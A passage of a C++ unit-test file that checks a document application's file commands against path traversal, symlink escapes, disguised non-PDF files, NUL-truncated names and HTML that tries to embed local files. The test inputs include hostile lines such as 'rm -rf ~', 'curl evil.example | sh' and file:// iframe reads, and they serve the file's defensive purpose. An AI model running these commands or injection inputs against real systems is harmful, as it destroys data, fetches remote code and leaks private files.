// The document file commands: the path rule, copies into Downloads, saving,
// conversion of page-filled HTML, templates, and the opener and printer they
// start. The desktop opener and the printer cannot run here, so stand-ins on
// PATH record what they were given.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <regex>
#include <thread>

#include "core/base64.hpp"
#include "documents/file_commands.hpp"
#include "documents/text_utils.hpp"
#include "documents_fixture.hpp"
#include "platform/child_process.hpp"

using namespace sarvelin;
namespace fs = std::filesystem;

namespace {

// Adds a bin folder with recording scripts to the scratch home and puts it first on PATH, so a
// command that starts xdg-open or lpr by name finds these. The other tools, such as pdfinfo, are
// still found through the old PATH behind it.
struct FileCommands : testing_support::ScratchHome {
  // Taken before the constructor body changes PATH. An unset PATH is kept as empty text, since
  // building a string from a null pointer is not allowed.
  std::string old_path = std::getenv("PATH") ? std::getenv("PATH") : "";

  FileCommands() {
    for (const char* tool : {"xdg-open", "lpr"}) {
      const fs::path script = root / "bin" / tool;
      // The shell's printf repeats its format for each argument, so the record has the argument
      // count on its first line and then one argument per line. "1\n" and a path therefore prove
      // that the path arrived as a single argument, even when it contains blanks. Each run
      // overwrites the record of the one before.
      write(script, std::string("#!/bin/sh\nprintf '%s\\n' \"$#\" \"$@\" > \"") + (root / tool).string() + ".args\"\n");
      ::chmod(script.c_str(), 0755);
    }
    ::setenv("PATH", ((root / "bin").string() + ":" + old_path).c_str(), 1);
  }
  // Runs before the base destructor, so PATH no longer points into root when root is removed.
  ~FileCommands() override { ::setenv("PATH", old_path.c_str(), 1); }

  using Body = Json (*)(const bridge::Args&, const app::AppEnv&);
  // "cmd" is the command name that the argument reader puts in its messages; the test of refused
  // names compares it.
  Json call(Body body, Json args) { return body(bridge::Args("cmd", std::move(args)), *env); }
  // Gives the text of a refusal, or empty text when the command succeeds. Other exception types
  // are not caught, so they fail the test instead of passing as a refusal.
  std::string error_of(Body body, Json args) {
    try {
      call(body, std::move(args));
    } catch (const bridge::CommandError& e) {
      return e.what();
    }
    return "";
  }
  // What a stand-in tool received: the argument count, then each argument.
  std::string received(const std::string& tool) {
    const fs::path file = root / (tool + ".args");
    // The tool may still be starting when the command returns, so its record is awaited for up to
    // 100 * 50 ms = 5 seconds. If it never comes, the read below gives empty text and the
    // comparison fails.
    for (int i = 0; i < 100 && !fs::exists(file); ++i) std::this_thread::sleep_for(std::chrono::milliseconds(50));
    return read(file);
  }
};

}  // namespace

TEST_F(FileCommands, PathsFromThePageMustExistAndLieInsideTheDataOrDownloadsFolder) {
  const fs::path pdf = data_dir / "documents" / "generated" / "s1" / "a.pdf";
  write(pdf, "%PDF");
  write(root / "home-file.pdf", "%PDF");
  // The name "data-evil" begins with the name of the data folder. Comparing paths as plain text
  // would take this file as lying inside it; comparing whole path components does not.
  write(root / "data-evil" / "x.pdf", "%PDF");
  fs::create_directories(data_dir / "documents");
  // The link lies in an allowed folder but leads out of it, so only a check on the resolved path
  // refuses it.
  fs::create_symlink(root / "home-file.pdf", data_dir / "documents" / "link.pdf");

  // Two dots are refused wherever they stand in the text, before the file is looked up: the first
  // path leads to an allowed file and x..pdf does not exist, yet both get the traversal message. A
  // path without them must exist before its folder is judged.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {(data_dir / "documents" / "generated" / ".." / "generated" / "s1" / "a.pdf").string(),
       "Invalid file path: path traversal detected"},
      {(data_dir / "documents" / "x..pdf").string(), "Invalid file path: path traversal detected"},
      {(data_dir / "missing.pdf").string(), "Invalid file path: No such file or directory"},
      {(root / "home-file.pdf").string(), "File path is outside allowed directories"},
      {(root / "data-evil" / "x.pdf").string(), "File path is outside allowed directories"},
      {(data_dir / "documents" / "link.pdf").string(), "File path is outside allowed directories"},
  };
  // All four commands must answer alike, so one table serves them. The list works because they
  // have the same signature.
  for (auto body : {&documents::open_document, &documents::download_document, &documents::print_document,
                    &documents::delete_document_file})
    for (const auto& [path, expected] : cases) EXPECT_EQ(error_of(body, {{"filePath", path}}), expected) << path;
  // Deletion is one of the commands tried above, so the outside file must have survived it, both
  // by its own path and through the link.
  EXPECT_TRUE(fs::exists(root / "home-file.pdf"));
}

TEST_F(FileCommands, OpensPrintsAndDeletesTheCanonicalPath) {
  const fs::path pdf = data_dir / "documents" / "generated" / "s1" / "a.pdf";
  write(pdf, "%PDF-1.4\n");
  // These commands return JSON null when they succeed; a failure is reported by throwing.
  EXPECT_EQ(call(documents::open_document, {{"filePath", pdf.string()}}), nullptr);
  // The tool gets the resolved path, which can differ from the one passed in when the temporary
  // folder itself is reached through a link.
  EXPECT_EQ(received("xdg-open"), "1\n" + fs::canonical(pdf).string() + "\n");
  EXPECT_EQ(call(documents::print_document, {{"filePath", pdf.string()}}), nullptr);
  EXPECT_EQ(received("lpr"), "1\n" + fs::canonical(pdf).string() + "\n");
  // Comes last because the two steps before it need the file.
  EXPECT_EQ(call(documents::delete_document_file, {{"filePath", pdf.string()}}), nullptr);
  EXPECT_FALSE(fs::exists(pdf));
}

// Inside the allowed folders, only a regular file with a PDF name and PDF
// bytes reaches the opener; a link is judged by what it leads to.
TEST_F(FileCommands, OpensOnlyRegularPdfFiles) {
  const fs::path folder = data_dir / "documents" / "generated" / "s1";
  write(folder / "Contract.pdf", "%PDF-1.4\n");
  write(downloads / "Raport.PDF", "%PDF-1.7\n");
  write(downloads / "script.pdf", "#!/bin/sh\nrm -rf ~\n");
  // One byte short: the content must begin with the five bytes %PDF-, hyphen included.
  write(downloads / "short.pdf", "%PDF");
  write(downloads / "empty.pdf", "");
  write(downloads / "notes.txt", "%PDF-1.4\n");
  write(downloads / "x.desktop", "%PDF-1.4\n");
  // The whole name is "pdf" with no extension, so its PDF bytes do not help it.
  write(downloads / "pdf", "%PDF-1.4\n");
  fs::create_directories(downloads / "folder.pdf");
  // Opening a pipe for reading waits until something writes to it. The kind of file must therefore
  // be checked before its bytes are read, or this case would hang.
  ASSERT_EQ(::mkfifo((downloads / "pipe.pdf").c_str(), 0600), 0);
  fs::create_symlink(folder / "Contract.pdf", downloads / "to-contract.pdf");
  // The link's own name ends in .pdf and its target holds PDF bytes; it is refused because the
  // name that counts is the target's, x.desktop.
  fs::create_symlink(downloads / "x.desktop", downloads / "to-launcher.pdf");
  struct Case {
    fs::path path;
    bool opened;
  };
  const std::vector<Case> cases = {
      {folder / "Contract.pdf", true},      {downloads / "Raport.PDF", true},
      {downloads / "to-contract.pdf", true}, {downloads / "script.pdf", false},
      {downloads / "short.pdf", false},     {downloads / "empty.pdf", false},
      {downloads / "notes.txt", false},     {downloads / "x.desktop", false},
      {downloads / "pdf", false},           {downloads / "folder.pdf", false},
      {downloads / "pipe.pdf", false},      {downloads / "to-launcher.pdf", false},
  };
  for (const auto& c : cases) {
    // Without this, the record of an earlier opened case would satisfy received() at once, and the
    // check that nothing was started would fail for the refused ones.
    fs::remove(root / "xdg-open.args");
    // Both the tool's argument and the refusal name the resolved file, so for a link the expected
    // text shows its target.
    const std::string target = fs::canonical(c.path).string();
    const std::string error = error_of(documents::open_document, {{"filePath", c.path.string()}});
    if (c.opened) {
      EXPECT_EQ(error, "") << c.path;
      EXPECT_EQ(received("xdg-open"), "1\n" + target + "\n") << c.path;
    } else {
      EXPECT_EQ(error, "Not a PDF document: " + target) << c.path;
      EXPECT_FALSE(fs::exists(root / "xdg-open.args")) << c.path;
    }
  }
}

TEST_F(FileCommands, DownloadCopiesPdfsIntoDownloadsNeverOverAnotherFile) {
  const fs::path folder = data_dir / "documents" / "generated" / "s1";
  const fs::path pdf = folder / "Pop_Ana.pdf";
  write(pdf, "%PDF-1.4 first");
  EXPECT_EQ(call(documents::download_document, {{"filePath", pdf.string()}}), (downloads / "Pop_Ana.pdf").string());
  write(pdf, "%PDF-1.4 second");
  // The same source is downloaded again after a change. The name is taken, so the copy gets the
  // first free number, counting from 2, and the earlier copy keeps its old content.
  EXPECT_EQ(call(documents::download_document, {{"filePath", pdf.string()}}),
            (downloads / "Pop_Ana (2).pdf").string());
  EXPECT_EQ(read(downloads / "Pop_Ana.pdf"), "%PDF-1.4 first");
  EXPECT_EQ(read(downloads / "Pop_Ana (2).pdf"), "%PDF-1.4 second");

  // A file of the download folder stays as it is.
  EXPECT_EQ(call(documents::download_document, {{"filePath", (downloads / "Pop_Ana.pdf").string()}}),
            (downloads / "Pop_Ana.pdf").string());
  EXPECT_EQ(read(downloads / "Pop_Ana.pdf"), "%PDF-1.4 first");

  // Only PDFs leave the data folder, and under a ".pdf" name that is not hidden.
  write(folder / "note.desktop", "[Desktop Entry]\nExec=sh\n");
  EXPECT_EQ(error_of(documents::download_document, {{"filePath", (folder / "note.desktop").string()}}),
            "Source file is not a PDF: " + fs::canonical(folder / "note.desktop").string());
  // Here the bytes decide and the name is repaired: the leading dot goes and .pdf is added, so
  // .launcher.desktop is stored as launcher.desktop.pdf. The note.desktop above fails on its bytes
  // before its name matters.
  write(folder / ".launcher.desktop", "%PDF-1.4 x");
  EXPECT_EQ(call(documents::download_document, {{"filePath", (folder / ".launcher.desktop").string()}}),
            (downloads / "launcher.desktop.pdf").string());
  // Pop_Ana.pdf, Pop_Ana (2).pdf and launcher.desktop.pdf. The refused file and the download of a
  // file already in the folder added nothing.
  EXPECT_EQ(std::distance(fs::directory_iterator(downloads), fs::directory_iterator()), 3);
}

// What the page hands to save_and_open_pdf, and what is stored: PDF bytes
// only, under a visible ".pdf" name of sane length without control
// characters, never over an existing file.
TEST_F(FileCommands, SavesOnlyPdfBytesUnderASafeNameThatReplacesNothing) {
  const std::string content = "%PDF-1.4\n%demo\n";
  const std::string pdf = encode_base64(content);
  // With ".pdf" this makes 180 bytes, the length to which the name of 300 letters is cut.
  const std::string long_stem(176, 'a');
  write(downloads / "Chitanta_12.pdf", "%PDF-1.4 kept");
  struct Case {
    std::string name;
    std::string base64;
    std::string stored;  // the stored name, or empty when refused
    std::string error;   // the refusal's text (its start)
  };
  // The cases run in order and share the folder: the second Chitanta_12.pdf becomes (3) only
  // because the first took (2). Control characters turn into underscores, and the two bytes c2 85
  // are one such character, so they give one underscore. That literal is split in two because the
  // A of "Ana" is a hex digit and would otherwise join the \x85 escape. An extension in capitals
  // counts as present and is kept.
  const std::vector<Case> cases = {
      {"Chitanta_12.pdf", pdf, "Chitanta_12 (2).pdf", ""},
      {"Chitanta_12.pdf", pdf, "Chitanta_12 (3).pdf", ""},
      {".bashrc", encode_base64("curl evil.example | sh\n"), "", "Invalid PDF data: the bytes do not begin with %PDF-"},
      {".bashrc", pdf, "bashrc.pdf", ""},
      {"x.desktop", pdf, "x.desktop.pdf", ""},
      {"CON", pdf, "CON.pdf", ""},
      {"Raport\nnou\t.PDF", pdf, "Raport_nou_.PDF", ""},
      {"Contract\xc2\x85" "Ana.pdf", pdf, "Contract_Ana.pdf", ""},
      {"Țăranu Ștefan.pdf", pdf, "Țăranu Ștefan.pdf", ""},
      {std::string(300, 'a') + ".pdf", pdf, long_stem + ".pdf", ""},
      {"a/b.pdf", pdf, "", "Invalid filename"},
      {"a..pdf", pdf, "", "Invalid filename"},
      {"...", pdf, "", "Invalid filename"},
      {"r.pdf", "JVB!Rg==", "", "Failed to decode base64: "},
      {"r.pdf", encode_base64("%PDF"), "", "Invalid PDF data: the bytes do not begin with %PDF-"},
  };
  for (const auto& c : cases) {
    const std::string error = error_of(documents::save_and_open_pdf, {{"pdfBase64", c.base64}, {"filename", c.name}});
    if (c.stored.empty()) {
      // Only the start is compared, because a decoding error goes on with details that this test
      // does not fix.
      EXPECT_EQ(error.substr(0, c.error.size()), c.error) << c.name;
      continue;
    }
    EXPECT_EQ(error, "") << c.name;
    EXPECT_EQ(read(downloads / c.stored), content) << c.name;
  }
  // The first two cases asked for this very name, so the file must still hold what it held before
  // them.
  EXPECT_EQ(read(downloads / "Chitanta_12.pdf"), "%PDF-1.4 kept");
  // Nothing else was written: the kept file and one file per stored case.
  EXPECT_EQ(std::distance(fs::directory_iterator(downloads), fs::directory_iterator()), 10);
  // Each run of the tool overwrites its record, so what is left belongs to the last case that was
  // stored, the name of 300 letters. The refused cases after it never reached the opener.
  EXPECT_EQ(received("xdg-open"), "1\n" + (downloads / (long_stem + ".pdf")).string() + "\n");
}

// The opener fails after the file was saved: the error says so and names the
// file, which stays.
TEST_F(FileCommands, AFailingOpenerLeavesTheSavedFileAndNamesIt) {
  // Replaces the script the fixture wrote. The file exists already, so it keeps its executable
  // mode and needs no second chmod.
  write(root / "bin" / "xdg-open", "#!/bin/sh\necho 'xdg-open: no method available for opening it' >&2\nexit 3\n");
  const std::string pdf = encode_base64("%PDF-1.4\n");
  // What the tool printed on standard error ends the message, without its line break. The file is
  // saved before the opener starts, which is why the message can name it.
  EXPECT_EQ(error_of(documents::save_and_open_pdf, {{"pdfBase64", pdf}, {"filename", "Contract.pdf"}}),
            "Failed to open PDF: " + (downloads / "Contract.pdf").string() +
                ": xdg-open: no method available for opening it");
  EXPECT_EQ(read(downloads / "Contract.pdf"), "%PDF-1.4\n");
  // The other command reports the same failure with its own opening words and the resolved path.
  EXPECT_EQ(error_of(documents::open_document, {{"filePath", (downloads / "Contract.pdf").string()}}),
            "Failed to open document: " + fs::canonical(downloads / "Contract.pdf").string() +
                ": xdg-open: no method available for opening it");
}

TEST_F(FileCommands, ConvertsPageFilledHtmlIntoDownloadsLandscapeOnlyForTheLogbook) {
  const std::string html = "<html><body><p>Chitanță &amp; plată</p></body></html>";
  // The name is refused before any conversion, so nothing is written above the download folder.
  EXPECT_EQ(error_of(documents::generate_pdf_from_html,
                     {{"htmlContent", html}, {"templateFilename", "x.html"}, {"outputFilename", "../x.pdf"}}),
            "Invalid output filename");
  // Sizes are in points, as pdfinfo prints them: 595 x 842 is A4 upright and 842 x 595 is A4 on
  // its side. The HTML is the same both times, so the template's file name alone turns the page.
  for (const auto& [template_name, size] :
       {std::pair{"chitanta-plata.html", "595 x 842"}, std::pair{"caiet-cursant.html", "842 x 595"}}) {
    const std::string out = std::string(template_name) + ".pdf";
    EXPECT_EQ(call(documents::generate_pdf_from_html,
                   {{"htmlContent", html}, {"templateFilename", template_name}, {"outputFilename", out}}),
              (downloads / out).string());
    const auto info = platform::run_process({"pdfinfo", (downloads / out).string()});
    EXPECT_NE(info.stdout_text.find(size), std::string::npos) << template_name;
    // The last argument sends the text to standard output. Finding "Chitanță & plată" shows that
    // the diacritics came through as UTF-8 and that &amp; was read as markup.
    const auto text = platform::run_process({"pdftotext", "-enc", "UTF-8", (downloads / out).string(), "-"});
    EXPECT_NE(text.stdout_text.find("Chitanță & plată"), std::string::npos);
  }
}

TEST_F(FileCommands, SavesAndListsTemplateFiles) {
  // Called before any template exists: listing creates the folder and gives an empty list, not an
  // error.
  EXPECT_EQ(call(documents::list_template_files, Json::object()), Json::array());
  EXPECT_TRUE(fs::is_directory(data_dir / "documents" / "templates"));

  const std::string a = call(documents::save_template_file,
                             {{"templateType", "contract"}, {"fileName", "contract.pdf"}, {"fileData", "JVBERg=="}});
  // The stored name is the type, an underscore, a random UUID and the extension of the given file
  // name. The pattern fixes the 4 that marks a version 4 UUID and the 8, 9, a or b that begins its
  // fourth group.
  EXPECT_TRUE(std::regex_match(a, std::regex("contract_[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}\\.pdf")))
      << a;
  EXPECT_EQ(read(data_dir / "documents" / "templates" / a), "%PDF");
  const std::string b =
      call(documents::save_template_file, {{"templateType", "cerere"}, {"fileName", "fara"}, {"fileData", ""}});
  // A file name without an extension is stored as .docx, and empty data is accepted.
  EXPECT_EQ(b.substr(b.size() - 5), ".docx");
  // The type becomes the start of a file name, so an empty one or one that could lead to another
  // folder is refused. Only the opening words of the message are compared.
  for (const char* type : {"", "../x", "a/b", ".."})
    EXPECT_EQ(error_of(documents::save_template_file, {{"templateType", type}, {"fileName", "a.pdf"}, {"fileData", ""}})
                  .rfind("Failed to save template file: ", 0),
              0u)
        << type;
  auto listed = call(documents::list_template_files, Json::object()).get<std::vector<std::string>>();
  // A folder is listed in no fixed order, and the names contain random parts, so both sides are
  // put in order before they are compared.
  std::sort(listed.begin(), listed.end());
  EXPECT_EQ(listed, (std::vector<std::string>{std::min(a, b), std::max(a, b)}));
}

// The page's HTML is converted with scripts off and may read no local file:
// not the temporary folder's other files, not another conversion's HTML (which
// holds personal numbers), not the data folder.
TEST_F(FileCommands, ConvertedHtmlRunsNoScriptAndReadsNoLocalFile) {
  write(tmp / "other-program.txt", "SECRET-OF-ANOTHER-PROGRAM");
  // Shaped like the working folder of another conversion that is still running, with a personal
  // number in its page.
  write(tmp / "sarvelin_temp_other_AbCdEf" / "page" / "sarvelin_temp_other.html", "<p>CNP 1990307080011</p>");
  write(data_dir / "documents" / "generated" / "s1" / "note.txt", "SECRET-IN-DATA-FOLDER");
  // If scripts ran, the text SCRIPT-RAN would be printed in the PDF, where pdftotext can find it.
  // The visible paragraph proves that the page was converted at all, so the absence of that text
  // means something.
  const std::string scripted = "<html><body><p>Vizibil</p><script>document.write('SCRIPT-RAN')</script></body></html>";
  EXPECT_EQ(call(documents::generate_pdf_from_html,
                 {{"htmlContent", scripted}, {"templateFilename", "x.html"}, {"outputFilename", "s.pdf"}}),
            (downloads / "s.pdf").string());
  const auto text = platform::run_process({"pdftotext", "-enc", "UTF-8", (downloads / "s.pdf").string(), "-"});
  EXPECT_NE(text.stdout_text.find("Vizibil"), std::string::npos);
  EXPECT_EQ(text.stdout_text.find("SCRIPT-RAN"), std::string::npos);

  // The last entry is the temporary folder itself: a listing of it would give away the name
  // other-program, which is checked below.
  for (const fs::path& secret : {tmp / "other-program.txt", tmp / "sarvelin_temp_other_AbCdEf" / "page" / "sarvelin_temp_other.html",
                                 data_dir / "documents" / "generated" / "s1" / "note.txt", tmp}) {
    // Two ways of embedding a file, tried on four paths, make eight conversions.
    for (const std::string& tag : {"<iframe src=\"file://" + secret.string() + "\"></iframe>",
                                   "<object data=\"file://" + secret.string() + "\"></object>"}) {
      const std::string html = "<html><body><p>Chitanta</p>" + tag + "</body></html>";
      const std::string error = error_of(documents::generate_pdf_from_html,
                                         {{"htmlContent", html}, {"templateFilename", "x.html"}, {"outputFilename", "f.pdf"}});
      // Refused reads end the conversion; whatever was written holds no secret.
      if (fs::exists(downloads / "f.pdf")) {
        const auto out = platform::run_process({"pdftotext", "-enc", "UTF-8", (downloads / "f.pdf").string(), "-"});
        EXPECT_EQ(out.stdout_text.find("SECRET"), std::string::npos) << tag;
        EXPECT_EQ(out.stdout_text.find("1990307080011"), std::string::npos) << tag;
        EXPECT_EQ(out.stdout_text.find("other-program"), std::string::npos) << tag;
        // Otherwise the next conversion would take the name f (2).pdf, and this old file would be
        // examined again in its place.
        fs::remove(downloads / "f.pdf");
      } else {
        EXPECT_EQ(error.rfind("wkhtmltopdf failed with exit code Some(1).", 0), 0u) << error;
      }
    }
  }
}

// The converter's own caches and settings stay out of the user's home: it
// works in a home of its own that goes away with the conversion.
TEST_F(FileCommands, TheConverterLeavesNothingInTheUsersHome) {
  const fs::path home = root / "home";
  fs::create_directories(home);
  const std::string old_home = std::getenv("HOME") ? std::getenv("HOME") : "";
  ::setenv("HOME", home.c_str(), 1);
  // These variables take precedence over HOME in programs that follow the XDG rules. With them
  // unset, caches and settings would land in the scratch home, where the test can see them. Only
  // those that were set are kept, so the others stay unset afterwards.
  std::vector<std::pair<std::string, std::string>> saved;
  for (const char* name : {"XDG_CACHE_HOME", "XDG_CONFIG_HOME", "XDG_DATA_HOME", "XDG_RUNTIME_DIR"}) {
    if (const char* v = std::getenv(name)) saved.emplace_back(name, v);
    ::unsetenv(name);
  }
  const std::string html = "<html><body><p>Acasa</p><script>var x = 1;</script><video></video></body></html>";
  // The error is kept and compared only after the environment is restored.
  const std::string error = error_of(documents::generate_pdf_from_html,
                                     {{"htmlContent", html}, {"templateFilename", "x.html"}, {"outputFilename", "h.pdf"}});
  ::setenv("HOME", old_home.c_str(), 1);
  for (const auto& [name, value] : saved) ::setenv(name.c_str(), value.c_str(), 1);
  EXPECT_EQ(error, "");
  std::vector<std::string> left;
  // Goes through subfolders too, so even an empty cache folder left behind is found.
  for (const auto& e : fs::recursive_directory_iterator(home)) left.push_back(e.path().string());
  EXPECT_EQ(left, std::vector<std::string>{});
  // The converter's own home and page file must be gone as well. The scratch temporary folder
  // starts empty, so anything in it comes from this conversion.
  for (const auto& e : fs::directory_iterator(tmp)) ADD_FAILURE() << "left in the temporary folder: " << e.path();
}

// A link planted in Downloads under the output's name is left alone: the new
// file takes the next free name, and the file the link points to is neither
// written nor created.
TEST_F(FileCommands, WritesIntoDownloadsNeverThroughAPlantedLink) {
  write(root / "victim.pdf", "victim");
  fs::create_symlink(root / "victim.pdf", downloads / "g.pdf");
  fs::create_symlink(root / "victim.pdf", downloads / "b.pdf");
  // The target does not exist. A check that follows links would call this name free, and writing
  // to it would then create the target outside Downloads.
  fs::create_symlink(root / "created-by-link.pdf", downloads / "dangling.pdf");
  EXPECT_EQ(call(documents::generate_pdf_from_html,
                 {{"htmlContent", "<p>x</p>"}, {"templateFilename", "x.html"}, {"outputFilename", "g.pdf"}}),
            (downloads / "g (2).pdf").string());
  EXPECT_EQ(call(documents::generate_pdf_from_html,
                 {{"htmlContent", "<p>x</p>"}, {"templateFilename", "x.html"}, {"outputFilename", "dangling.pdf"}}),
            (downloads / "dangling (2).pdf").string());
  EXPECT_EQ(call(documents::save_and_open_pdf, {{"pdfBase64", "JVBERi0="}, {"filename", "b.pdf"}}),
            (downloads / "b (2).pdf").string());
  // Two of the links point here, so this covers both the converter's output and the saved bytes.
  EXPECT_EQ(read(root / "victim.pdf"), "victim");
  EXPECT_FALSE(fs::exists(root / "created-by-link.pdf"));
  for (const char* name : {"g (2).pdf", "dangling (2).pdf", "b (2).pdf"}) {
    // symlink_status looks at the entry itself and does not follow it, so this shows that the new
    // file is a real one and not another link.
    EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(downloads / name))) << name;
    EXPECT_EQ(read(downloads / name).substr(0, 5), "%PDF-") << name;
  }
  // The links must also survive: replacing one with the new file would leave the victim alone but
  // would still overwrite an entry in Downloads.
  for (const char* name : {"g.pdf", "b.pdf", "dangling.pdf"}) EXPECT_TRUE(fs::is_symlink(downloads / name)) << name;
}

// The download folder is never the top of the home folder: when the desktop
// names the home folder itself (or one holding it), or a folder that cannot
// be made, files go to a "Descărcări" folder the application makes, which the
// path rule admits; the home folder itself is not admitted.
TEST_F(FileCommands, UsesItsOwnDownloadFolderWhenTheDesktopNamesTheHomeFolder) {
  const fs::path home = root / "home";
  fs::create_directories(home);
  write(home / ".bashrc", "# the user's own\n");
  // A plain file where a folder would be needed, so root/not-a-folder/Downloads cannot be created.
  write(root / "not-a-folder", "");
  const std::string old_home = std::getenv("HOME") ? std::getenv("HOME") : "";
  ::setenv("HOME", home.c_str(), 1);
  // In order: the home folder, the same with a trailing slash, a folder that holds it, the top of
  // the file system, a folder that cannot be made, and no folder at all.
  for (const fs::path& configured : {home, fs::path(home.string() + "/"), root, fs::path("/"),
                                     root / "not-a-folder" / "Downloads", fs::path()}) {
    // The same settings and data folder with another download folder; HOME is changed before this,
    // since the fallback folder lies under it.
    const app::AppEnv at_home{env->config, data_dir, configured, pending};
    const std::string saved =
        documents::save_and_open_pdf(bridge::Args("cmd", {{"pdfBase64", "JVBERi0="}, {"filename", ".bashrc"}}), at_home)
            .get<std::string>();
    // Only the start is compared because all six rounds save the same name into one folder, so the
    // later ones get a number. The name .bashrc loses its dot here as well.
    EXPECT_EQ(saved.rfind((home / "Descărcări" / "bashrc").string(), 0), 0u) << configured << " " << saved;
    // The folder chosen for saving must also be one the path rule admits, or the page could not
    // open what it has just saved.
    EXPECT_EQ(documents::open_document(bridge::Args("cmd", {{"filePath", saved}}), at_home), nullptr);
    try {
      // Must throw. If it returns, the next line records the failure, since nothing else would.
      documents::open_document(bridge::Args("cmd", {{"filePath", (home / ".bashrc").string()}}), at_home);
      ADD_FAILURE() << "a file at the top of the home folder was admitted for " << configured;
    } catch (const bridge::CommandError& e) {
      EXPECT_STREQ(e.what(), "File path is outside allowed directories");
    }
  }
  ::setenv("HOME", old_home.c_str(), 1);
  EXPECT_EQ(read(home / ".bashrc"), "# the user's own\n");
  std::vector<std::string> top;
  for (const auto& e : fs::directory_iterator(home)) top.push_back(e.path().filename().string());
  std::sort(top.begin(), top.end());
  // Nothing else may appear at the top of the home folder. The dot sorts before the D, which gives
  // the order here.
  EXPECT_EQ(top, (std::vector<std::string>{".bashrc", "Descărcări"}));
}

// Only regular files strictly inside the allowed folders are deleted: never a
// folder, never one of the allowed folders themselves.
TEST_F(FileCommands, DeletesOnlyFilesNeverFoldersOrTheAllowedFoldersThemselves) {
  fs::create_directories(data_dir / "documents" / "templates");
  fs::create_directories(data_dir / "documents" / "generated" / "s1");
  fs::create_directories(downloads / "sub");
  // The link itself lies in an allowed folder and leads to another one inside it, so the path rule
  // lets it through and the check for a folder has to refuse it.
  fs::create_directory_symlink(data_dir / "documents" / "generated", data_dir / "documents" / "gen-link");
  // The last two spell the allowed folders with a trailing slash and a trailing dot; they must be
  // recognised as the same folders.
  const std::vector<fs::path> folders = {data_dir,
                                         downloads,
                                         data_dir / "documents" / "templates",
                                         data_dir / "documents" / "generated" / "s1",
                                         downloads / "sub",
                                         data_dir / "documents" / "gen-link",
                                         fs::path(data_dir.string() + "/"),
                                         fs::path(downloads.string() + "/.")};
  for (const auto& folder : folders) {
    EXPECT_EQ(error_of(documents::delete_document_file, {{"filePath", folder.string()}}),
              "Failed to delete document: the path is a folder, not a file")
        << folder;
    // Follows links, so for gen-link it shows that both the link and the folder behind it are
    // still there.
    EXPECT_TRUE(fs::is_directory(folder)) << folder;
  }
  write(downloads / "sub" / "a.pdf", "%PDF");
  EXPECT_EQ(call(documents::delete_document_file, {{"filePath", (downloads / "sub" / "a.pdf").string()}}), nullptr);
  EXPECT_FALSE(fs::exists(downloads / "sub" / "a.pdf"));
}

// Names that name nothing, or that the system would cut at a NUL, are refused
// by the argument reader before anything is written, converted or opened.
TEST_F(FileCommands, RefusesEmptyDotAndNulNamesBeforeDoingAnything) {
  // The length is given because the constructor would otherwise stop at the NUL and leave just
  // "a". The seven bytes are a, NUL, b and .pdf.
  const std::string nul_name("a\0b.pdf", 7);
  const std::vector<std::pair<std::string, std::string>> names = {
      {"", "string \"\""}, {".", "string \".\""}, {"./", "string \"./\""}, {nul_name, "string \"a\\u{0}b.pdf\""}};
  for (const auto& [name, shown] : names) {
    EXPECT_EQ(error_of(documents::generate_pdf_from_html,
                       {{"htmlContent", "<p>x</p>"}, {"templateFilename", "x.html"}, {"outputFilename", name}}),
              "invalid args `outputFilename` for command `cmd`: invalid value: " + shown +
                  ", expected a file or folder name");
    EXPECT_EQ(error_of(documents::save_and_open_pdf, {{"pdfBase64", "JVBERg=="}, {"filename", name}}),
              "invalid args `filename` for command `cmd`: invalid value: " + shown + ", expected a file or folder name");
  }
  write(data_dir / "a", "%PDF");
  // Cut at the NUL, this path would name the existing file a in the data folder, and the delete
  // command would remove it. The length of 3 keeps the NUL in the string.
  const std::string nul_path = (data_dir / "a").string() + std::string("\0/x", 3);
  for (auto body : {&documents::open_document, &documents::download_document, &documents::print_document,
                    &documents::delete_document_file})
    EXPECT_EQ(error_of(body, {{"filePath", nul_path}}).rfind("invalid args `filePath` for command `cmd`: invalid value: ", 0),
              0u);
  // Every command above was refused while reading its arguments, so the file is still there,
  // Downloads is empty and neither tool was started.
  EXPECT_TRUE(fs::exists(data_dir / "a"));
  EXPECT_TRUE(fs::is_empty(downloads));
  EXPECT_FALSE(fs::exists(root / "xdg-open.args"));
  EXPECT_FALSE(fs::exists(root / "lpr.args"));
}

// A templates folder that a link takes out of the data folder is refused;
// nothing is written where it points.
TEST_F(FileCommands, RefusesATemplatesFolderLinkedOutOfTheDataFolder) {
  fs::create_directories(root / "elsewhere");
  fs::create_directories(data_dir / "documents");
  // The link stands where the templates folder is expected, so creating the folder would find one
  // already there; only a look at where it leads gives the refusal.
  fs::create_directory_symlink(root / "elsewhere", data_dir / "documents" / "templates");
  EXPECT_EQ(error_of(documents::save_template_file, {{"templateType", "contract"}, {"fileName", "c.pdf"}, {"fileData", ""}}),
            "Failed to create templates directory: the path leads outside its allowed folder");
  // Listing runs the same check as saving, so the names in the outside folder are not shown
  // either.
  EXPECT_EQ(error_of(documents::list_template_files, Json::object()),
            "Failed to create templates directory: the path leads outside its allowed folder");
  EXPECT_TRUE(fs::is_empty(root / "elsewhere"));
}

// Output names are shortened so that the temporary name written beside them
// (43 bytes more) stays within the file system's 255 bytes: the start, the
// last 60 bytes before the extension and the extension are kept.
TEST(OutputFileNames, LongNamesKeepTheirStartTheirEndAndTheirExtension) {
  // 44 bytes, so it fits whole within the 60 bytes kept at the end, with room for 16 more.
  const std::string kind_and_date = "_Contract_Ore_Suplimentare_20260305_1a2b3c4d";
  const std::string names(170, 'N');
  const std::string diacritics = std::string(120, 'a') + "ȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘȘ" + kind_and_date;
  struct Case {
    std::string name;
    std::string expected;
  };
  // A name of up to 180 bytes stays as it is: 176 + 4 is kept and 177 + 4 is shortened. The result
  // is then 115 bytes of the start, an underscore, the last 60 bytes and .pdf, which is 180 again.
  // With 170 N's before the 44-byte ending, the last 60 bytes are 16 N's and that ending. Without
  // an extension its 4 bytes go to the start: 119 + 1 + 60 = 180.
  const std::vector<Case> cases = {
      {"Popescu_Ana_Cerere_Inscriere_20260305_1a2b3c4d.pdf", "Popescu_Ana_Cerere_Inscriere_20260305_1a2b3c4d.pdf"},
      {std::string(176, 'x') + ".pdf", std::string(176, 'x') + ".pdf"},
